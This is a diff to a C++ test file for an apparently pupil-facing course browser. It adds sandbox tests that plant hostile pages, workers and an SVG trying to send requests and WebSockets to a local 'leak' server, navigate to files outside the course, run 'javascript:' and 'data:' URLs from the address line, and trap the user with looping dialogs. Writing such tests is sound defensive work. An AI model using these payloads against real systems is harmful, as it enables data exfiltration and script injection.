@@ -2,6 +2,9 @@
 // the control: each attack a row, with what must not happen on disk or in
 // the answer.
 #include <QRegularExpression>
+#include <QLineEdit>
+#include <QStatusBar>
+#include <QTimer>
 #include <QWebEngineScript>
 #include <QWebEngineScriptCollection>
 
@@ -118,12 +121,12 @@ TEST_F(BrowserTest, HostilePagesReachNothingPastTheirCourse) {
 }
 
 TEST_F(BrowserTest, APageShowsNoPupilsFilesAndNothingOutsideItsCourse) {
-  // Pictures: the course's own one loads; one in a pupil's folder and one
-  // outside the course do not.
+  // Pictures: the course's own one loads; one in a pupil's folder, one
+  // beside the course's pages and one outside the course do not.
   const std::string png = ReadFile(fs::path(VEXLO_SOURCE_DIR) / "docs/screenshots/player.png");
   std::ofstream(Page("geometry/constructions/own.png"), std::ios::binary) << png;
   std::ofstream(course / "users/ivanova/pic.png", std::ios::binary) << png;
-  std::ofstream(course / "pic.png", std::ios::binary) << png;  // beside content/: the course, not a pupil's
+  std::ofstream(course / "pic.png", std::ios::binary) << png;  // beside content/: not for pages either
   const fs::path outside = course.parent_path() / (course.filename().string() + "-outside.png");
   std::ofstream(outside, std::ios::binary) << png;
   std::ofstream(Page("geometry/constructions/pics.htm"), std::ios::binary)
@@ -138,7 +141,7 @@ TEST_F(BrowserTest, APageShowsNoPupilsFilesAndNothingOutsideItsCourse) {
     return Value(QString("document.getElementById('%1').naturalWidth").arg(id)).toInt();
   };
   EXPECT_GT(width("own"), 0);
-  EXPECT_GT(width("root"), 0);
+  EXPECT_EQ(width("root"), 0);
   EXPECT_EQ(width("pupil"), 0);
   EXPECT_EQ(width("out"), 0);
   fs::remove(outside);
@@ -180,6 +183,90 @@ TEST_F(BrowserTest, TheBridgesMarkIsOutOfThePagesReach) {
         " 1");
   EXPECT_EQ(Controls().Count(), 1);
   EXPECT_EQ(Value("Vexlo.Col = '#010203'; Vexlo.Col"), "$030201");
+}
+
+// A served course page and everything it starts: workers of every kind,
+// WebSockets (from the page, a worker or a picture-only document in a
+// frame), navigation to a file outside the course. Nothing reaches the
+// local server that stands for the world outside, and no file is read.
+TEST_F(BrowserTest, ServedPagesReachNoServerThroughWorkersSocketsOrFrames) {
+  TestHttpServer world;
+  const std::string leak = "127.0.0.1:" + std::to_string(world.port()) + "/leak-";
+  std::ofstream(course / "outside.txt") << "secret outside";
+  std::ofstream(Page("geometry/constructions/w.js"))
+      << "try { var x = new XMLHttpRequest(); x.open('GET', 'http://" << leak << "xhr', false); x.send(); } catch (e) {}"
+      << "try { fetch('http://" << leak << "fetch'); } catch (e) {}"
+      << "try { new WebSocket('ws://" << leak << "worker-ws'); } catch (e) {}"
+      << "try { importScripts('http://" << leak << "import'); } catch (e) {}";
+  std::ofstream(Page("geometry/constructions/evil.svg"))
+      << "<svg xmlns='http://www.w3.org/2000/svg'><script>new WebSocket('ws://" << leak << "svg');</script></svg>";
+  std::ofstream(Page("geometry/constructions/evil.htm"), std::ios::binary)
+      << HostilePage("<iframe src='evil.svg'></iframe>");
+  window->SetPupil("scratch");
+  OpenPage("geometry/constructions/evil.htm");
+  for (const std::string& expr : std::vector<std::string>{
+           "tried(function () { new SharedWorker('w.js'); return 'started'; })",
+           "tried(function () { new Worker('w.js'); return 'started'; })",
+        "tried(function () { new WebSocket('ws://" + leak + "page'); return 'started'; })",
+        "tried(function () { var f = document.createElement('iframe'); f.src = 'evil.svg'; "
+        "document.body.appendChild(f); return 'framed'; })",
+        "tried(function () { return read('http://" + leak + "page-xhr'); })"}) {
+    SCOPED_TRACE(expr);
+    EXPECT_TRUE(Eval(QString::fromStdString(expr)).Ok);
+  }
+  // Script navigation to a file outside the course, and to a picture-only
+  // document as a page: the page stays.
+  const QUrl here = window->PageAddress();
+  for (const std::string& target : std::vector<std::string>{"file://" + (course / "outside.txt").string(), std::string("evil.svg")}) {
+    Value(QString::fromStdString("location.href = '" + target + "'; 1"));
+    EXPECT_FALSE(WaitFor([&] { return window->PageAddress() != here; }, 1500)) << target;
+  }
+  // A bounded look for what must not come: nothing does.
+  EXPECT_FALSE(WaitFor([&] {
+    for (const std::string& r : world.Requests())
+      if (r.find("leak") != std::string::npos) return true;
+    return false;
+  }, 2000));
+  EXPECT_FALSE(Value("document.body.innerHTML").contains("secret outside"));
+}
+
+// The pupil's address line runs no script and makes no document.
+TEST_F(BrowserTest, TheAddressLineRunsNoScript) {
+  window->SetPupil("scratch");
+  OpenPage("geometry/constructions/median.htm");
+  const QUrl here = window->PageAddress();
+  for (const char* typed : {"javascript:void(Vexlo.Load('median.geo', location.href, 'classmate'), Vexlo.Check())",
+                            "JavaScript:document.title='x'", "data:text/html,<script>alert(1)</script>"}) {
+    SCOPED_TRACE(typed);
+    window->edAddress->setText(QString::fromUtf8(typed));
+    emit window->edAddress->returnPressed();
+    EXPECT_TRUE(window->statusBar()->currentMessage().contains(QString::fromUtf8("не открывается")));
+    EXPECT_EQ(window->PageAddress(), here);
+  }
+  EXPECT_NE(Value("document.title"), "x");
+  EXPECT_FALSE(fs::exists(course / "users/classmate"));
+}
+
+// A page that loops on dialogs: three are shown, the rest are held back,
+// and the window answers again.
+TEST_F(BrowserTest, APageCannotTrapThePupilWithDialogs) {
+  OpenPage("geometry/constructions/median.htm");
+  int shown = 0;
+  QTimer closer;
+  QObject::connect(&closer, &QTimer::timeout, [&] {
+    if (QWidget* modal = QApplication::activeModalWidget()) {
+      ++shown;
+      modal->close();
+    }
+  });
+  closer.start(20);
+  Value("setTimeout(function () { for (var i = 0; i < 30; i++) { alert('again'); confirm('again?'); } "
+        "window.looped = true; }, 0); 1");
+  ASSERT_TRUE(WaitFor([&] { return Eval("window.looped === true").Text == "true"; }, 20000));
+  closer.stop();
+  EXPECT_EQ(shown, 3);
+  EXPECT_TRUE(window->Page()->DialogsHeld());
+  EXPECT_EQ(Value("6 * 7"), "42");
 }
 
 }  // namespace
